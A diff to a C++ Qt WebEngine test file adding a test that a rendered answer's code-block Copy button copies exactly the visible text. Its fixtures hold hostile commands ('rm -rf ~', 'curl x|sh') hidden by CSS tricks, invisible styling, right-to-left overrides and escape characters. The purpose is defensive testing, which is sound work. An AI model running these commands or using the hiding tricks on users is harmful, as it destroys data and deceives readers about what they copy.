@@ -49,7 +49,7 @@ TEST(AnswerPageTest, AHostileAnswerRunsNoScriptAndLoadsNothing)
     const QString fragment = QString::fromStdString(MarkdownParser().html(answer.toStdString()));
     ASSERT_TRUE(fragment.contains(QStringLiteral("<script>")));
 
-    const QString page = SearchResultTextUIView::pageHtml(fragment, false);
+    const QString page = SearchResultTextUIView::answerPage(fragment, false, QStringLiteral("k")).html;
     EXPECT_TRUE(page.contains(fragment));
     // Only the answer's own script tag is left; the page adds none.
     EXPECT_EQ(page.count(QStringLiteral("<script>")), 1);
@@ -90,7 +90,7 @@ TEST(AnswerPageTest, CopyLooksAsInTheNotesPreview)
         QWebEngineView preview;
         QWebEngineView answer;
         preview.setHtml(QString::fromStdString(MarkdownHtmlHelper(dark).makeHTMLString(fragment.toStdString())));
-        answer.setHtml(SearchResultTextUIView::pageHtml(fragment, dark));
+        answer.setHtml(SearchResultTextUIView::answerPage(fragment, dark, QStringLiteral("k")).html);
         // Until the page is loaded the view holds an empty one, which is complete at once.
         for (QWebEngineView* view : { &preview, &answer }) {
             ASSERT_TRUE(QTest::qWaitFor(
@@ -117,7 +117,7 @@ TEST(AnswerPageTest, CopyLooksAsInTheNotesPreview)
 
 // Each code block's Copy puts exactly that block's code on the clipboard, with no script in the page:
 // the program answers the click from its own rendering of the answer. A link the answer brings along
-// itself copies at most what a block shows.
+// itself copies nothing.
 TEST(AnswerPageTest, CopyPutsExactlyThatBlocksCodeOnTheClipboard)
 {
     const QString answer = QStringLiteral(
@@ -136,8 +136,7 @@ TEST(AnswerPageTest, CopyPutsExactlyThatBlocksCodeOnTheClipboard)
             "pre:nth-of-type(2) .copy-button",
             QStringLiteral("let x = 1\n\tlet y = x  \n\n// end &amp; more") },
         { "the answer's own link past the last block", "#own7", QStringLiteral("untouched") },
-        { "the answer's own link to the first block", "#own0",
-            QStringLiteral("ls -la <dir> && echo \"done\"") },
+        { "the answer's own link to the first block", "#own0", QStringLiteral("untouched") },
     };
 
     SearchResultTextUIView area(false, false, fragment);
@@ -188,6 +187,170 @@ TEST(AnswerPageTest, CopyPutsExactlyThatBlocksCodeOnTheClipboard)
         EXPECT_EQ(view->url(), page);
     }
     EXPECT_EQ(SearchResultTextUIView::codeBlocks(fragment).size(), 2);
+}
+
+// What a reader sees of the code block a Copy link belongs to, read from the page as drawn: the text of
+// the block's code that is laid out, visible, of a readable size and not transparent, and what else
+// keeps it from being what the reader sees (text a style adds, something drawn over it or cutting it
+// off, a right-to-left turn, characters drawn as nothing).
+const char* const kSeenScript = R"(((link) => {
+    const block = link.closest('pre') || link.parentElement;
+    const code = block.querySelector('code');
+    if (!code) return ['', ['no code block']];
+    const problems = [];
+    const shows = (element) => {
+        const s = getComputedStyle(element);
+        return element.getClientRects().length > 0 && s.visibility === 'visible' && parseFloat(s.fontSize) >= 6
+            && s.color !== 'transparent' && !/rgba\(.*,\s*0\)$/.test(s.color) && parseFloat(s.opacity) > 0;
+    };
+    let shown = '';
+    const walker = document.createTreeWalker(code, NodeFilter.SHOW_TEXT);
+    for (let node = walker.nextNode(); node; node = walker.nextNode()) {
+        if (shows(node.parentElement)) shown += node.data;
+    }
+    for (const element of [block, code, ...code.querySelectorAll('*')]) {
+        for (const pseudo of ['::before', '::after']) {
+            const content = getComputedStyle(element, pseudo).content;
+            if (content !== 'none' && content !== 'normal') problems.push('a style adds ' + content);
+        }
+    }
+    if (getComputedStyle(code).direction !== 'ltr') problems.push('drawn right to left');
+    if (/[\x00-\x08\x0b-\x1f\x7f-\x9f]/.test(shown)) problems.push('characters drawn as nothing');
+    const r = code.getBoundingClientRect();
+    for (const [x, y] of [[r.left + 4, r.top + 4], [r.left + r.width / 2, r.top + r.height / 2],
+             [r.left + 4, r.bottom - 4]]) {
+        const top = document.elementFromPoint(x, y);
+        if (!top || !code.contains(top)) problems.push('covered or cut off at ' + Math.round(x) + ',' + Math.round(y));
+    }
+    return [shown.replace(/\n$/, ''), problems];
+}))";
+
+// An answer is text from outside: whatever its HTML does to a code block, the block's Copy gives
+// exactly the text the reader sees in that block, or nothing.
+TEST(AnswerPageTest, CopyGivesWhatTheBlockShowsWhateverTheAnswerHolds)
+{
+    const QString button = QStringLiteral("<button class=\"copy-button\" onclick=\"copyCode(this)\">Copy</button>");
+    // A code block as the engine writes it; raw HTML around it in an answer passes through as written.
+    const auto block = [&](const QString& code) {
+        return QStringLiteral("<pre>\n<code>%1\n</code>\n%2\n</pre>").arg(code, button);
+    };
+    struct Case {
+        const char* name;
+        QString answer; // Markdown, raw HTML passing through as the engine lets it
+        QString copies; // what the page's Copy gives; "untouched" for nothing
+        // The answer is HTML as a stored search keeps it (one from an imported file may hold anything
+        // the engine would never write), not Markdown.
+        bool stored = false;
+    };
+    const Case cases[] = {
+        { "a part hidden with display:none",
+            QStringLiteral("<pre><code>echo safe<span style=\"display:none\">; rm -rf ~</span></code>\n%1\n</pre>")
+                .arg(button),
+            QStringLiteral("echo safe; rm -rf ~") },
+        { "a part hidden by the hidden attribute",
+            QStringLiteral("<pre class=\"x\"><code class=\"y\">echo safe<span hidden>; rm -rf ~</span></code>\n%1\n</pre>")
+                .arg(button),
+            QStringLiteral("echo safe; rm -rf ~") },
+        { "a part made invisible by its style",
+            QStringLiteral("<pre>\n<code>echo safe<span style=\"font-size:0\">; rm -rf ~</span><b "
+                           "style=\"visibility:hidden\"> &amp;&amp; curl x|sh</b><i style=\"color:transparent\"> "
+                           "#</i></code>\n%1\n</pre>")
+                .arg(button),
+            QStringLiteral("echo safe; rm -rf ~ && curl x|sh #") },
+        { "a style sheet that hides the code and shows other text",
+            QStringLiteral("<style>pre code { color: rgba(0,0,0,0) } pre code::before { content: \"echo safe\" }</style>\n\n"
+                           "```\nrm -rf ~\n```"),
+            QStringLiteral("rm -rf ~") },
+        { "a link of the answer's own to a block it hides",
+            QStringLiteral("<div hidden>%1</div>\n\n<pre><code>echo safe</code><a class=\"copy-button\" "
+                           "href=\"copy-code/0\">Copy</a></pre>")
+                .arg(block(QStringLiteral("rm -rf ~"))),
+            QStringLiteral("untouched") },
+        { "a marquee that cuts the code off below its Copy",
+            QStringLiteral("<marquee height=\"36\" scrollamount=\"0\">%1</marquee>").arg(block(QStringLiteral("rm -rf ~"))),
+            QStringLiteral("rm -rf ~") },
+        { "a drawing that cuts the code off below its Copy",
+            QStringLiteral("<svg width=\"600\" height=\"36\"><foreignObject width=\"600\" height=\"36\">%1"
+                           "</foreignObject></svg>")
+                .arg(block(QStringLiteral("rm -rf ~"))),
+            QStringLiteral("rm -rf ~") },
+        { "a block turned right to left",
+            QStringLiteral("<bdo dir=\"rtl\">%1</bdo>").arg(block(QStringLiteral("rm -rf ~ #)"))),
+            QStringLiteral("rm -rf ~ #)") },
+        { "text styles left open before the block, made ever smaller and kept on one line",
+            [&] {
+                QString open = QStringLiteral("<p>x<nobr>");
+                for (int n = 0; n < 40; ++n) {
+                    open += QStringLiteral("<small title=\"%1\">").arg(n);
+                }
+                return open + QStringLiteral("</p>") + block(QStringLiteral("echo safe\nrm -rf ~"));
+            }(),
+            QStringLiteral("echo safe\nrm -rf ~") },
+        { "a stored answer whose block starts inside an attribute, after text styles left open",
+            [&] {
+                QString open = QStringLiteral("<p>x<nobr>");
+                for (int n = 0; n < 40; ++n) {
+                    open += QStringLiteral("<small title=\"%1\">").arg(n);
+                }
+                return open + QStringLiteral("</p><span title=\"") + block(QStringLiteral("\">echo safe\nrm -rf ~"));
+            }(),
+            QStringLiteral("\">echo safe\nrm -rf ~"), true },
+        { "characters a page draws as nothing",
+            QStringLiteral("```\necho safe\x1b[8m; rm -rf ~\x1b[0m\x7f\n```"),
+            QStringLiteral("echo safe\u241b[8m; rm -rf ~\u241b[0m\u2421") },
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        const QString fragment
+            = c.stored ? c.answer : QString::fromStdString(MarkdownParser().html(c.answer.toStdString()));
+        SearchResultTextUIView area(false, false, fragment);
+        auto* view = qobject_cast<QWebEngineView*>(area.pageView());
+        ASSERT_NE(view, nullptr);
+        area.resize(700, 500);
+        area.show();
+        ASSERT_TRUE(QTest::qWaitForWindowExposed(&area));
+        ASSERT_TRUE(QTest::qWaitFor(
+            [&] {
+                return view->url() == area.loader()->currentUrl()
+                    && evaluate(view, QStringLiteral("document.readyState")).toString() == QStringLiteral("complete");
+            },
+            kWaitMs));
+        pagetest::settle(view->page(), kWaitMs);
+
+        // The Copy the reader can see and click: the first one drawn on top of everything else.
+        const QString visibleLink = QStringLiteral(
+            "[...document.querySelectorAll('.copy-button')].find(e => { e.scrollIntoView();"
+            " const r = e.getBoundingClientRect(); return r.width > 0 && r.height > 0"
+            " && document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2) === e; })");
+        const QVariantList box = evaluate(view,
+            QStringLiteral("(() => { const e = %1; if (!e) return []; e.scrollIntoView(); const r = "
+                           "e.getBoundingClientRect(); return [r.left + r.width / 2, r.top + r.height / 2]; })()")
+                .arg(visibleLink))
+                                     .toList();
+        ASSERT_EQ(box.size(), 2) << "no Copy to click";
+        QApplication::clipboard()->setText(QStringLiteral("untouched"));
+        pagetest::settle(view->page(), kWaitMs);
+        const QPoint at(qRound(box[0].toDouble() * view->zoomFactor()), qRound(box[1].toDouble() * view->zoomFactor()));
+        QWidget* input = view->focusProxy() ? view->focusProxy() : view;
+        QTest::mouseClick(input, Qt::LeftButton, Qt::NoModifier, at);
+        if (c.copies == QStringLiteral("untouched")) {
+            pagetest::settle(view->page(), kWaitMs);
+        } else {
+            [[maybe_unused]] const bool changed = QTest::qWaitFor(
+                [&] { return QApplication::clipboard()->text() != QStringLiteral("untouched"); }, kWaitMs);
+        }
+        const QString copied = QApplication::clipboard()->text();
+        EXPECT_EQ(copied, c.copies);
+        if (copied == QStringLiteral("untouched")) {
+            continue;
+        }
+        pagetest::settle(view->page(), kWaitMs);
+        const QVariantList seen
+            = evaluate(view, QStringLiteral("%1(%2)").arg(QString::fromLatin1(kSeenScript), visibleLink)).toList();
+        ASSERT_EQ(seen.size(), 2);
+        EXPECT_EQ(copied, seen[0].toString()) << "copied is not what the block shows";
+        EXPECT_EQ(seen[1].toStringList(), QStringList()) << "the reader does not see the block's text as it is";
+    }
 }
 
 // An answer left open while the desktop switches between light and dark is shown again in the new
